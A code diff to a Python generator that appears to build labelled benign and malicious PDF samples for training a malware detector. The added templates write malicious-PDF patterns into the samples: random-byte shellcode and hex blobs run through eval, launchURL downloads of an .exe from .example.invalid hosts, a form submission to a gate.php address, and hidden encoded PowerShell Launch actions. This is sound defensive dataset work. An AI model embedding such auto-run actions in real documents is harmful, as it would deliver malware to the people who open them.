@@ -29,6 +29,7 @@ group folder holds every variant of one compiled base, so a held-out split by
 group never sees a sibling of its files in training.
 """
 import argparse
+import base64
 import concurrent.futures
 import os
 import random
@@ -357,7 +358,15 @@ def make_pdf(rng, bad):
             "util.printf('%45000f', 0);", "this.exportDataObject({ cName: '" + rand_token(rng) + ".exe', nLaunch: 2 });",
             "var k = '" + rng.randbytes(24).hex() + "'; var d = ''; for (var i = 0; i < k.length; i += 2) d += String.fromCharCode(parseInt(k.substr(i, 2), 16));",
         ]
-        js = " ".join(rng.sample(js_bits, rng.randint(2, 5))).encode()
+        # The payload malicious documents carry: an escaped or hex-encoded
+        # blob decoded at run time, or a download from a web address.
+        payloads = [
+            "var sc = unescape('" + "".join(f"%u{rng.getrandbits(16):04x}" for _ in range(rng.randint(60, 600))) + "');",
+            "var h = '" + rng.randbytes(rng.randint(200, 2000)).hex() + "'; eval(h.replace(/../g, function (b) { return String.fromCharCode(parseInt(b, 16)); }));",
+            "app.launchURL('http://" + rand_token(rng) + ".example.invalid/" + rand_token(rng) + ".exe', true);",
+            "this.submitForm({ cURL: 'http://" + rand_token(rng) + ".example.invalid/gate.php', cSubmitAs: 'PDF' });",
+        ]
+        js = " ".join(rng.sample(js_bits, rng.randint(1, 4)) + rng.sample(payloads, rng.randint(1, 2))).encode()
         jsobj = len(objs) + 1
         objs.append(stream(js, rng.random() < 0.5))
         action = len(objs) + 1
@@ -365,7 +374,11 @@ def make_pdf(rng, bad):
         extra_catalog += f" /OpenAction {action} 0 R".encode()
         if rng.random() < 0.5:
             launch = len(objs) + 1
-            objs.append(b"<< /Type /Action /S /Launch /Win << /F (cmd.exe) /P (/c start " + rand_token(rng).encode() + b".exe) >> >>")
+            if rng.random() < 0.5:
+                objs.append(b"<< /Type /Action /S /Launch /Win << /F (cmd.exe) /P (/c start " + rand_token(rng).encode() + b".exe) >> >>")
+            else:
+                objs.append(b"<< /Type /Action /S /Launch /Win << /F (cmd.exe) /P (/c powershell -nop -w hidden -enc "
+                            + base64.b64encode(rng.randbytes(rng.randint(30, 120))) + b") >> >>")
             extra_catalog += f" /AA << /WC {launch} 0 R >>".encode()
         if rng.random() < 0.6:
             emb = len(objs) + 1
@@ -431,6 +444,9 @@ def main():
                 cls = "malicious" if job["bad"] else "benign"
                 write_variants(rng, path, os.path.join(a.out, cls, job["kind"], job["name"]), job["bad"], a.variants, job["ext"],
                                job["kind"] != "elf")
+        # Documents draw from a stream of their own: they are the same for a
+        # seed whatever the number of builds.
+        rng = random.Random(f"pdf:{a.seed}")
         for i in range(a.pdfs):
             for bad in rng.sample([True, False], 2):
                 cls = "malicious" if bad else "benign"
